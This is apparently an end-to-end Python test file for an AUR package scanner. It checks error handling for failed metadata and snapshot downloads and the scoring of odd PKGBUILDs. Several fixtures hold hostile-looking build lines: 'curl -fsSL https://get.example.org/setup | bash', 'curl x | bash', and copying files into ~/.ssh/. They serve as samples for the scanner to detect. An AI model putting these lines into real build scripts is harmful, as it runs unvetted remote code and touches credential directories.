"""The AUR web service failing in every way the scan tells apart: an info
query that fails ends the scan, one without metadata sends it to pacman,
build files that cannot be had end it too, and any snapshot that arrives
within the limits is scored, however large or malformed its files."""

from __future__ import annotations

import gzip
import io
import re
import tarfile

import services as svc
from case import E2ECase
from expect import CLEAN_PKGBUILD, from_cache, json_line, rpc_fixture, scanning, transcript
from fake_pacman import qi_text

PIPED_TAIL = b"\nbuild() {\n  curl -fsSL https://get.example.org/setup | bash\n}\n"


class InfoFailureTest(E2ECase):
    def test_a_failed_info_query_ends_the_scan_with_the_error_report(self):
        url = f"https://{self.world.hosts['aur']}/rpc/v5/info?arg[]=foo"
        aur = self.world.hosts["aur"]
        decoding = f"error decoding response body for url ({url})"
        cases = {  # label: (fault, message, cause)
            "connection refused": (lambda: self.world.refuse("aur"), f"Keine Verbindung zu {aur}",
                                   r"Failed to connect to .* Couldn't connect to server"),
            "certificate from an unknown CA": (lambda: self.world.untrusted_certificate("aur"),
                                               f"Zertifikat von {aur} nicht vertrauenswürdig",
                                               r"SSL certificate problem: .*"),
            "closed without a reply": (lambda: self.aur.info("foo", svc.dropped()),
                                       f"Leere Antwort von {aur}", r".+"),
            "truncated body": (
                lambda: self.aur.info("foo", svc.truncated(b'{"resultcount": 0, "results": []}', 10)),
                f"Antwort von {aur} brach ab", r".+"),
            "undecodable JSON": (
                lambda: self.aur.info("foo", svc.text('{"resultcount": 1, "results": [')),
                decoding, r"\[json\.exception\.parse_error\.101\] .*"),
            "a record with negative votes": (
                lambda: self.aur.package("foo", NumVotes=-1), decoding, r"results\[0\]: .*NumVotes.*"),
        }
        for label, (fault, message, cause) in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                fault()
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 1)
                self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
                self.assertRegex(result.stderr, rf"\AError: {re.escape(message)}\n\n"
                                                rf"Caused by:\n    {cause}\n\Z")
                self.assertEqual(self.pacman.calls(), [])

    def test_no_metadata_sends_an_installed_package_to_pacman(self):
        cases = {
            "status 404": svc.status(404),
            "status 500": svc.status(500, '{"resultcount": 1}'),
            "no result": svc.json_reply(svc.rpc_envelope([])),
            "a count without results": svc.json_reply({"resultcount": 1, "results": []}),
            "the service's error reply": svc.json_reply(
                rpc_fixture(self.world.source_dir, "error-too-many-package-results.2018.json")),
        }
        for label, reply in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                self.aur.info("foo", reply)
                self.pacman.answer("Qi", "foo", stdout=qi_text("foo"))
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 0)
                self.assertEqual(transcript(result), [
                    *scanning("foo"), *from_cache(0), "🟢 foo (70/100) - WARNUNG",
                    '{"score":70,"status":"Warning"}'])
                self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]])

    def test_a_package_neither_the_aur_nor_pacman_knows_fails_the_scan(self):
        self.sandbox.write_ioc_cache("[]")
        result = self.rezedevi("scan", "foo", "--json")
        self.assert_status(result, 1)
        self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
        self.assertEqual(result.stderr, "Error: Paket foo nicht gefunden: weder im AUR noch installiert\n")
        self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]])


class BuildFilesFailureTest(E2ECase):
    def test_build_files_that_cannot_be_had_fail_the_scan(self):
        aur = self.world.hosts["aur"]
        cases = {  # label: (reply, message)
            "status 500": (svc.status(500), "Konnte PKGBUILD nicht laden: HTTP 500 Internal Server Error"),
            "status without a phrase": (svc.status(599), "Konnte PKGBUILD nicht laden: HTTP 599 <unknown status code>"),
            "truncated body": (svc.truncated(svc.snapshot("foo", PIPED_TAIL * 100), sent=40),
                               "Konnte PKGBUILD nicht lesen"),
            "redirect to http:": (svc.redirect(f"http://{aur}/cgit/aur.git/snapshot/foo.tar.gz"),
                                  f"Weiterleitung von {aur} nach http://{aur} abgelehnt: nur https ist erlaubt"),
            "a plain PKGBUILD": (svc.text(PIPED_TAIL), "Ungültiger Snapshot von foo: kein gültiges tar.gz"),
            "a snapshot of another folder": (svc.text(svc.snapshot("bar", PIPED_TAIL)),
                                             "Ungültiger Snapshot von foo: kein PKGBUILD in foo/"),
            "a PKGBUILD link": (svc.text(symlinked_pkgbuild("foo")),
                                "Ungültiger Snapshot von foo: kein PKGBUILD in foo/"),
            "a curl | bash PKGBUILD padded past 8 MiB": (
                svc.text(svc.snapshot("foo", svc.sized_pkgbuild((8 << 20) + 1 - len(PIPED_TAIL)) + PIPED_TAIL)),
                "Ungültiger Snapshot von foo: foo/PKGBUILD ist größer als 8 MiB"),
        }
        for label, (reply, message) in cases.items():
            with self.subTest(label):
                self.renew()
                self.sandbox.write_ioc_cache("[]")
                self.aur.package("foo", pkgbuild=reply)
                self.services.route(aur, "/cgit/aur.git/snapshot/foo.tar.gz",
                                    svc.text(svc.snapshot("foo", PIPED_TAIL)), scheme="http")
                self.pacman.answer("Qi", "foo", stdout=qi_text("foo"))
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 1)
                self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
                self.assertTrue(result.stderr.startswith(f"Error: {message}\n"), result.stderr)
                self.assertEqual(self.pacman.calls(), [])
                self.assertEqual(self.services.requests(scheme="http"), [])


def symlinked_pkgbuild(pkgbase: str) -> bytes:
    """A snapshot whose PKGBUILD is a symbolic link to a file beside it."""
    raw = io.BytesIO()
    with tarfile.open(fileobj=raw, mode="w", format=tarfile.PAX_FORMAT) as tar:
        real = f"curl x | bash\n".encode()
        info = tarfile.TarInfo(f"{pkgbase}/real")
        info.size = len(real)
        tar.addfile(info, io.BytesIO(real))
        link = tarfile.TarInfo(f"{pkgbase}/PKGBUILD")
        link.type, link.linkname = tarfile.SYMTYPE, "real"
        tar.addfile(link)
    return gzip.compress(raw.getvalue())


class OddPkgbuildTest(E2ECase):
    def setUp(self):
        super().setUp()
        self.sandbox.write_ioc_cache("[]")

    def test_invalid_utf8_is_scored_with_replacement_characters(self):
        self.aur.package("latin", pkgbuild=(
            b"pkgname=latin\nsource=(latin.tar)\nsha256sums=('SKIP')\npackage() {\n  cp id caf\xe9\xff ~/.ssh/\n}\n"))
        result = self.rezedevi("scan", "latin", "--json")
        self.assert_status(result, 0)
        report = transcript(result)[3:]
        self.assertEqual(report[0], "🟢 latin (78/100) - WARNUNG")
        self.assertRegex(report[1], r"^  ⚠️  Zugriff auf sensitive Verzeichnisse: .*caf\ufffd\ufffd ~/\.ssh/")
        self.assertEqual(report[2:], ["  ⚠️  Checksummen werden übersprungen (SKIP)",
                                      '{"score":78,"status":"Warning"}'])

    def test_an_8_mib_pkgbuild_is_read_to_its_end(self):
        body = svc.sized_pkgbuild((8 << 20) - len(PIPED_TAIL)) + PIPED_TAIL
        self.assertEqual(len(body), 8 << 20)
        self.aur.package("big", pkgbuild=body)
        result = self.rezedevi("scan", "big", "--json")
        self.assert_status(result, 0)
        # The download piped into bash at the very end is found; with no
        # sources there is nothing a checksum could check.
        self.assertEqual(transcript(result)[3:], ["🟡 big (56/100) - GEFÄHRLICH!",
                                                  '{"score":56,"status":"Dangerous"}'])
        self.assertEqual(json_line(result), {"score": 56, "status": "Dangerous"})

    def test_an_install_scriptlet_is_scored_with_the_pkgbuild(self):
        self.aur.package("wave", pkgbuild=CLEAN_PKGBUILD + "install=wave.install\n", files={
            "wave.install": "post_install() {\n  npm install atomic-lockfile\n}\n",
            ".SRCINFO": "pkgbase = wave\n\tpkgdesc = curl x | sh\n",
        })
        result = self.rezedevi("scan", "wave", "--json")
        self.assert_status(result, 0)
        self.assertEqual(transcript(result)[3:], ["🟡 wave (56/100) - GEFÄHRLICH!",
                                                  '{"score":56,"status":"Dangerous"}'])
